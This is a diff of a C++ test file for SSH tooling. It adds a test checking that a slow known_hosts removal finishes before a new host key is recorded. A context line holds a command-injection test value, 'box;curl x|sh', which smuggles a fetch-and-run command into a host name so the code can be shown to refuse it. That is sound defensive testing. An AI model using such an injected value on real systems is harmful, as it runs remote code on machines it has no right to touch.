@@ -196,6 +196,22 @@ TEST(SshHostKeys, LookUpsAndTheFingerprintAreWaitedForAsLongAsTheyRun) {
   EXPECT_TRUE(run(known_hosts_has("h", fake.dir() / "kh", fake.tools)));
 }
 
+TEST(SshKnownHosts, ARemovalIsWaitedForAsLongAsItRuns) {
+  // A slow "-R" still ends before the new line goes in.
+  FakeTools fake;
+  const auto removed = fake.dir() / "removed";
+  fake.behave("ssh-keygen",
+              "[ \"$1\" = -F ] && exit 0\n"
+              "if [ \"$1\" = -R ]; then sleep 0.5; echo \"$2\" >> '" +
+                  removed.string() + "'; fi\n");
+  fake.tools.run_limit = std::chrono::milliseconds(50);
+  const auto file = fake.dir() / "known_hosts";
+  SshHostConfig current{.hostname = "h", .port = 22, .known_hosts_files = {file}};
+  EXPECT_EQ(run(record_host_key(current, current, "ssh-ed25519 KEY", fake.tools)), true);
+  EXPECT_EQ(read_file(removed), "h\nh\n");
+  EXPECT_EQ(read_file(file), "h ssh-ed25519 KEY\n");
+}
+
 TEST(SshDiagnosis, AnOutsideDestinationIsRefusedBeforeItReachesACommand) {
   FakeTools fake;
   auto f = run(run_ssh("Permission denied", Target{"box;curl x|sh", {}}, fake.tools));
